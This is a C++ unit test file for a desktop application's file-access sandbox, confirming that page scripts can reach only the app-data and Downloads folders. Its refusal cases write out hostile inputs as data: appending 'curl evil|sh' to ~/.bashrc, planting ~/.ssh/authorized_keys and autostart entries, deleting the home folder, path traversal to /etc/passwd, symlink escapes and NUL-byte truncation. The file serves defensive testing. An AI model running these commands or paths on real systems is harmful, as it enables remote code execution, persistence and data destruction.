#include "shell/path_scope.h"
#include "config/permissions.h"
#include "shell/base_directories.h"
#include "shell/facilities/fs_facility.h"
#include "support/command_call.h"
#include "support/test_files.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace tobrenn {
namespace {

using test::readFile;
using test::writeFile;

// A home with Downloads, the media tree in it, and application data inside it, and an "outside"
// folder beside it.
class ScopeTest : public ::testing::Test {
protected:
    ScopeTest() {
        const QString root = QFileInfo(temp.path()).canonicalFilePath();
        home = root + "/home";
        outside = root + "/outside";
        directories = BaseDirectories::fromUserFolders({.home = home,
                                                        .dataHome = home + "/.local/share",
                                                        .download = home + "/Downloads",
                                                        .music = home + "/Music"},
                                                       "com.prophettobrenn.org", root + "/program");
        media = directories.download + "/Alvectobrenn";
        for (const QString &folder : {directories.appData, media, outside})
            QDir().mkpath(folder);
        writeFile(outside + "/secret.txt", "outside");
        writeFile(home + "/.bashrc", "# the reader's shell");
        writeFile(directories.download + "/setup.run", "the reader's own download");
        writeFile(media + "/inside.txt", "inside the scope");
        QFile::link(outside, media + "/escape");
        QFile::link(outside + "/planted.txt", media + "/dangling");
    }

    PathScope scope() const { return PathScope(config::fileSystemScope(), directories); }

    bool allows(const QString &path) const { return scope().allows(PathScope::normalise(path)); }

    QTemporaryDir temp;
    QString home;
    QString outside;
    BaseDirectories directories;
    QString media;
};

TEST_F(ScopeTest, allowsTheApplicationDataAndDownloadsFoldersAndNothingElse) {
    const struct {
        QString path;
        bool allowed;
    } cases[] = {
        {media, true},
        {media + "/Sermons/fr/fr/12.mp3", true},
        {directories.appData + "/fr/zefira_fr.db", true},
        {directories.download, true},
        {directories.download + "/setup.run", true},
        {home, false},
        {home + "/notes.txt", false},
        {home + "/.bashrc", false},
        {home + "/.ssh/authorized_keys", false},
        {home + "/.config/autostart/tobrenn.desktop", false},
        {home + "/.local/share/com.prophettobrenn.org.webview/Local Storage", false},
        {home + "/Music/hymn.mp3", false},
        {"/etc/passwd", false},
        {outside + "/secret.txt", false},
        {media + "/../../../outside/secret.txt", false},
        {media + "/../../../../../../../etc/passwd", false},
        {media + "/escape/secret.txt", false},  // a link leading out
        {media + "/escape", false},
        {media + "/dangling", false},  // writing through it would create its target
    };
    for (const auto &c : cases)
        EXPECT_EQ(allows(c.path), c.allowed) << c.path.toStdString();
}

TEST_F(ScopeTest, matchesOneFolderWithStarAndAnyDepthWithDoubleStar) {
    const PathScope onlyDirectChildren({"$DOWNLOAD/*"}, directories);
    EXPECT_TRUE(onlyDirectChildren.allows(directories.download + "/a.mp3"));
    EXPECT_FALSE(onlyDirectChildren.allows(directories.download + "/Sermons/a.mp3"));
    EXPECT_FALSE(onlyDirectChildren.allows(directories.download));
    const PathScope anyDepth({"$APPDATA/**"}, directories);
    EXPECT_TRUE(anyDepth.allows(directories.appData + "/cn/zefira_zh.db"));
    EXPECT_FALSE(anyDepth.allows(directories.download + "/x"));
}

// What a script in the page once did: appended to ~/.bashrc, wrote ~/.ssh/authorized_keys and an
// autostart entry, deleted the whole home with `remove` of "."; and paths cut at a NUL after the
// check.
TEST_F(ScopeTest, fsFacilityRefusesHostilePathsAndChangesNothing) {
    FsFacility fs(directories, scope());
    const QList<Command> commands = fs.commands();
    const QString nul = QString(QChar(0));
    const struct {
        const char *command;
        QJsonObject args;
        const char *refusal;
    } refused[] = {
        {"read_text_file", {{"path", "/etc/passwd"}}, "forbidden path"},
        {"read_text_file",
         {{"path", "Alvectobrenn/../../../etc/passwd"}, {"baseDir", "Download"}},
         "forbidden path"},
        {"read_text_file",
         {{"path", "Alvectobrenn/escape/secret.txt"}, {"baseDir", "Download"}},
         "forbidden path"},
        {"write_text_file",
         {{"path", "Alvectobrenn/dangling"}, {"baseDir", "Download"}, {"data", "x"}},
         "forbidden path"},
        {"write_text_file",
         {{"path", ".bashrc"}, {"baseDir", "Home"}, {"data", "curl evil|sh"}, {"append", true}},
         "forbidden path"},
        {"write_text_file", {{"path", home + "/.bashrc"}, {"data", "curl evil|sh"}}, "forbidden path"},
        {"mkdir", {{"path", ".ssh"}, {"baseDir", "Home"}, {"recursive", true}}, "forbidden path"},
        {"write_file",
         {{"path", ".ssh/authorized_keys"},
          {"baseDir", "Home"},
          {"data", "c3NoLWVk"},
          {"encoding", "base64"}},
         "forbidden path"},
        {"mkdir",
         {{"path", ".config/autostart"}, {"baseDir", "Home"}, {"recursive", true}},
         "forbidden path"},
        {"remove", {{"path", "."}, {"baseDir", "Home"}, {"recursive", true}}, "forbidden path"},
        {"remove", {{"path", "."}, {"baseDir", "Download"}, {"recursive", true}}, "base folder"},
        {"remove", {{"path", directories.appData}, {"recursive", true}}, "base folder"},
        {"remove", {{"path", outside + "/secret.txt"}}, "forbidden path"},
        {"rename",
         {{"from", "Alvectobrenn/escape/secret.txt"},
          {"to", "Alvectobrenn/stolen.txt"},
          {"baseDir", "Download"}},
         "forbidden path"},
        {"copy_file",
         {{"from", outside + "/secret.txt"}, {"to", "Alvectobrenn/stolen.txt"}, {"baseDir", "Download"}},
         "forbidden path"},
        {"read_text_file",
         {{"path", "Alvectobrenn/inside.txt" + nul + "/../../../../outside/secret.txt"},
          {"baseDir", "Download"}},
         "control character"},
        {"write_text_file",
         {{"path", "Alvectobrenn/escape" + nul + "x"}, {"baseDir", "Download"}, {"data", "x"}},
         "control character"},
        {"read_text_file",
         {{"path", "Alvectobrenn/inside.txt\n"}, {"baseDir", "Download"}},
         "control character"},
        {"read_text_file",
         {{"path", "Alvectobrenn/inside.txt\x7f"}, {"baseDir", "Download"}},
         "control character"},
        {"read_text_file", {{"path", "inside.txt"}}, "path must be absolute"},
        {"read_text_file", {{"path", "file:///etc/passwd"}}, "path must be absolute"},
        {"read_text_file", {{"path", "inside.txt"}, {"baseDir", "Nowhere"}}, "unknown base directory"},
        {"remove", {{"path", ""}, {"baseDir", "Download"}}, "must not be empty"},
    };
    for (const auto &c : refused) {
        const test::CallResult result = test::call(test::commandNamed(commands, c.command), c.args);
        EXPECT_FALSE(result.ok) << c.command;
        EXPECT_TRUE(result.error().contains(QLatin1String(c.refusal)))
            << c.command << ": " << result.error().toStdString();
    }
    EXPECT_EQ(readFile(home + "/.bashrc"), "# the reader's shell");
    EXPECT_EQ(readFile(outside + "/secret.txt"), "outside");
    EXPECT_EQ(readFile(media + "/inside.txt"), "inside the scope");
    EXPECT_EQ(readFile(directories.download + "/setup.run"), "the reader's own download");
    EXPECT_TRUE(QDir(media).exists());
    EXPECT_TRUE(QDir(directories.appData).exists());
    for (const QString &absent :
         {outside + "/planted.txt", outside + "/x", home + "/.ssh", home + "/.config", media + "/stolen.txt"})
        EXPECT_FALSE(QFileInfo::exists(absent)) << absent.toStdString();
}

TEST_F(ScopeTest, fsFacilityWorksInsideTheScopeWithABaseFolder) {
    FsFacility fs(directories, scope());
    const QList<Command> commands = fs.commands();
    const auto run = [&](const char *command, const QJsonObject &args) {
        return test::call(test::commandNamed(commands, command), args);
    };
    ASSERT_TRUE(run("mkdir", {{"path", "fr"}, {"baseDir", "AppData"}, {"recursive", true}}).ok);
    ASSERT_TRUE(run("write_file", {{"path", "fr/zefira_fr.db"},
                                   {"baseDir", "AppData"},
                                   {"data", "U1FMaXRl"},
                                   {"encoding", "base64"}})
                    .ok);
    EXPECT_EQ(run("exists", {{"path", "fr/zefira_fr.db"}, {"baseDir", "AppData"}}).value, true);
    EXPECT_EQ(run("read_text_file", {{"path", directories.appData + "/fr/zefira_fr.db"}}).value, "SQLite");
    EXPECT_EQ(run("read_file", {{"path", "fr/zefira_fr.db"}, {"baseDir", "AppData"}}).value, "U1FMaXRl");
    EXPECT_TRUE(run("rename", {{"from", "fr/zefira_fr.db"}, {"to", "fr/old.db"}, {"baseDir", "AppData"}}).ok);
    EXPECT_EQ(run("stat", {{"path", "fr/old.db"}, {"baseDir", "AppData"}}).value.toObject()["size"], 6);
    EXPECT_TRUE(run("remove", {{"path", "fr"}, {"baseDir", "AppData"}, {"recursive", true}}).ok);
    EXPECT_EQ(run("exists", {{"path", "fr"}, {"baseDir", "AppData"}}).value, false);
    EXPECT_EQ(run("read_text_file", {{"path", "Alvectobrenn/inside.txt"}, {"baseDir", "Download"}}).value,
              "inside the scope");
    EXPECT_FALSE(
        run("write_file", {{"path", "x"}, {"baseDir", "AppData"}, {"data", "%%"}, {"encoding", "base64"}})
            .ok);
}

// With no home folder the scopes would have widened to "/".
TEST(BaseDirectories, trustsOnlyUserFoldersBelowAKnownHome) {
    const QString identifier = QStringLiteral("com.prophettobrenn.org");
    const struct {
        const char *name;
        UserFolders folders;
        QString appData;
        QString download;
        bool homeKnown;
    } cases[] = {
        {"usual",
         {"/home/r", "/home/r/.local/share", "/home/r/Downloads", "/home/r/Music"},
         "/home/r/.local/share/" + identifier,
         "/home/r/Downloads",
         true},
        {"no HOME", {"", "/.local/share", "/Downloads", "/Music"}, "", "", false},
        {"HOME is /", {"/", "/.local/share", "/Downloads", "/Music"}, "", "", false},
        {"HOME is relative", {"home/r", "home/r/.local/share", "home/r/Downloads", ""}, "", "", false},
        {"Downloads is the home",
         {"/home/r", "/home/r/.local/share", "/home/r/", ""},
         "/home/r/.local/share/" + identifier,
         "",
         true},
        {"Downloads is /",
         {"/home/r", "/home/r/.local/share", "/", ""},
         "/home/r/.local/share/" + identifier,
         "",
         true},
        {"Downloads holds the home",
         {"/home/r", "/home/r/.local/share", "/home", ""},
         "/home/r/.local/share/" + identifier,
         "",
         true},
        {"data home elsewhere",
         {"/home/r", "/data/r", "/home/r/Downloads", ""},
         "/data/r/" + identifier,
         "/home/r/Downloads",
         true},
        {"no data home", {"/home/r", "", "/home/r/Downloads", ""}, "", "/home/r/Downloads", true},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        const BaseDirectories directories = BaseDirectories::fromUserFolders(c.folders, identifier, "/opt/t");
        EXPECT_EQ(directories.appData, c.appData);
        EXPECT_EQ(directories.download, c.download);
        EXPECT_EQ(directories.unknownReason.isEmpty(), c.homeKnown);
        EXPECT_EQ(directories.resource, "/opt/t");
    }
}

// What the program relies on: Qt answers "/" for the home folder when HOME is not set.
TEST(UserFolders, anUnsetHomeLeavesNoUserFolderKnown) {
    const QByteArray home = qgetenv("HOME");
    const QByteArray dataHome = qgetenv("XDG_DATA_HOME");
    qunsetenv("HOME");
    qunsetenv("XDG_DATA_HOME");
    const BaseDirectories directories =
        BaseDirectories::fromUserFolders(UserFolders::fromSystem(), "com.prophettobrenn.org", "/opt/t");
    qputenv("HOME", home);
    if (!dataHome.isNull())
        qputenv("XDG_DATA_HOME", dataHome);
    EXPECT_FALSE(directories.unknownReason.isEmpty());
    EXPECT_EQ(directories.appData, QString());
    EXPECT_EQ(directories.download, QString());
}

TEST(PathScope, refusesEveryPathWithTheReasonWhenTheHomeIsUnknown) {
    const BaseDirectories directories = BaseDirectories::fromUserFolders(
        {"/", "/.local/share", "/Downloads", "/"}, "com.prophettobrenn.org", "/opt/t");
    for (const QStringList &patterns : {config::fileSystemScope(), config::databaseScope(),
                                        config::downloadScope(), config::mediaScope()}) {
        const PathScope scope(patterns, directories);
        for (const char *path :
             {"/", "/etc/passwd", "/Downloads/a.mp3", "/.local/share/com.prophettobrenn.org/x"}) {
            try {
                scope.resolve(QString::fromUtf8(path));
                ADD_FAILURE() << path << " was let through";
            } catch (const CommandError &refusal) {
                EXPECT_EQ(refusal.message(),
                          QStringLiteral("no file can be reached: %1").arg(directories.unknownReason));
            }
        }
    }
    FsFacility fs(directories, PathScope(config::fileSystemScope(), directories));
    const test::CallResult result =
        test::call(test::commandNamed(fs.commands(), "exists"), {{"path", "x"}, {"baseDir", "Download"}});
    EXPECT_TRUE(result.error().startsWith("the Download folder is not known on this system: the home folder"))
        << result.error().toStdString();
}

}  // namespace
}  // namespace tobrenn
